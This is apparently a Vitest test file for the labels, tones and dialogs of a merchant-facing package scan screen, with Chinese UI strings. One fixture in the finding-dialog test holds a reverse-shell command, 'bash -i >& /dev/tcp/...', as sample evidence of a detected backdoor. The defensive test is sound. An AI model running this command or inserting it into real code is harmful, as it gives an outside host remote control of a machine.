/*
 * Pins the exact words, tones and numbers the merchant's scan screen derives from a skill package.
 * The functions are pure, so the cases call them directly, with no page, mock or set-up. Most
 * tables end with values the code does not know, which fixes the fallbacks along with the normal
 * wording.
 */
import { describe, expect, it } from 'vitest'
import {
  findingDialog,
  findingLocation,
  productIdOf,
  severityLabel,
  severityTone,
  sizeLine,
  statusLabel,
  statusTone,
  summaryChips,
  uploadOutcomeText,
  categoryLabel,
} from './records'

describe('the scan wording', () => {
  it.each([
    ['pending', '扫描中', 'warning', '扫描尚未完成，请稍后刷新查看结果'],
    ['passed', '已通过', 'good', '扫描通过，可以缴费上架'],
    ['manual_review', '人工复审', 'warning', '发现中风险项，已转平台人工复审'],
    ['blocked', '已阻断', 'bad', '发现高危风险，上架已阻断'],
    ['error', '扫描失败', 'bad', '发现高危风险，上架已阻断'],
    ['quarantined', 'quarantined', 'warning', '发现高危风险，上架已阻断'],
  ])('should word the status %s as %s (%s) and after an upload', (status, label, tone, outcome) => {
    // The "quarantined" row covers an unlisted status: its label is the raw word, its tone is
    // warning, and its upload text is the blocking one. "pending" must not get that text, because
    // an unfinished scan has found nothing yet.
    expect([statusLabel(status), statusTone(status), uploadOutcomeText(status)]).toEqual([label, tone, outcome])
  })

  it.each([
    ['critical', '严重', 'bad'],
    ['high', '高危', 'bad'],
    ['medium', '中危', 'warning'],
    ['low', '低危', 'warning'],
    ['info', 'info', 'warning'],
  ])('should label the severity %s as %s in the %s style', (severity, label, tone) => {
    // Only critical and high are "bad"; an unknown severity keeps its raw name and the warning
    // style.
    expect([severityLabel(severity), severityTone(severity)]).toEqual([label, tone])
  })

  it.each([
    ['malware', '恶意代码'],
    ['backdoor', '后门'],
    ['vulnerability', '依赖漏洞'],
    ['supply-chain', 'supply-chain'],
  ])('should label the category %s as %s', (category, label) => {
    expect(categoryLabel(category)).toBe(label)
  })
})

describe('a package card', () => {
  it('should show the size in KB with one decimal and the first 16 digest characters', () => {
    // 1536 / 1024 gives 1.5, and the digest is cut after 16 characters.
    expect(sizeLine({ size_bytes: 1536, sha256: 'abcdef0123456789ffffeeee' })).toBe('1.5 KB · SHA256 abcdef0123456789…')
    // Zero bytes still print one decimal, and an empty digest leaves just the ellipsis.
    expect(sizeLine({ size_bytes: 0, sha256: '' })).toBe('0.0 KB · SHA256 …')
  })

  it('should count the summary chips, 0 where the report lacks a figure', () => {
    expect(
      summaryChips({
        summary: { counts: { critical: 1, high: 2, medium: 3, low: 9 }, scanned_files: 12, dependencies_checked: 4 },
      }),
    ).toEqual(['严重 1', '高危 2', '中危 3', '文件 12', '依赖 4'])
    // Missing counts and a null summary must both give five zero chips rather than throw.
    expect(summaryChips({ summary: {} })).toEqual(['严重 0', '高危 0', '中危 0', '文件 0', '依赖 0'])
    expect(summaryChips({ summary: null as never })).toEqual(['严重 0', '高危 0', '中危 0', '文件 0', '依赖 0'])
  })

  it.each([
    [12, 'run.sh:12'],
    [null, 'run.sh'],
    ['', 'run.sh'],
    [0, 'run.sh'],
  ])('should place a finding with the line %j at %s', (line, where) => {
    // A line of null, '' or 0 gives the bare file name, without a trailing colon.
    expect(findingLocation({ file: 'run.sh', line })).toBe(where)
  })

  it('should write the finding dialog with the file, the rule and the evidence', () => {
    const finding = {
      severity: 'high',
      category: 'backdoor',
      message: '反弹 shell',
      file: 'a/run.sh',
      line: 3,
      rule_id: 'backdoor.reverse-shell',
      evidence: 'bash -i >& /dev/tcp/1.2.3.4/9 0>&1',
    }
    expect(findingDialog(finding)).toEqual({
      title: '高危 · 后门',
      content:
        '反弹 shell\n\n文件：a/run.sh:3\n规则：backdoor.reverse-shell\n\n证据：bash -i >& /dev/tcp/1.2.3.4/9 0>&1',
    })
    // Without a line number, the rule must follow directly after the file name.
    expect(findingDialog({ ...finding, line: null }).content).toContain('文件：a/run.sh\n规则：')
  })
})

describe('the route query', () => {
  it.each([
    [{ product_id: '7' }, 7],
    [{ productId: '8' }, 8],
    [{}, 0],
    [{ product_id: 'x' }, 0],
    [{ product_id: '-3' }, 0],
  ])('should read %j as the product %i', (query, id) => {
    // Both spellings of the key are read; a missing, non-numeric or negative id becomes 0.
    expect(productIdOf(query as Record<string, string>)).toBe(id)
  })
})

describe('the category of a finding', () => {
  it.each([
    ['malware', '', '恶意代码'],
    ['malware', 'archive.nested', '待人工复核'],
    ['vulnerability', 'deps.cve', '依赖漏洞'],
  ])('should label %s by rule %j as %s', (category, rule, label) => {
    // The rule can outrank the category: the same "malware" reads differently under
    // "archive.nested".
    expect(categoryLabel(category, rule)).toBe(label)
  })
})
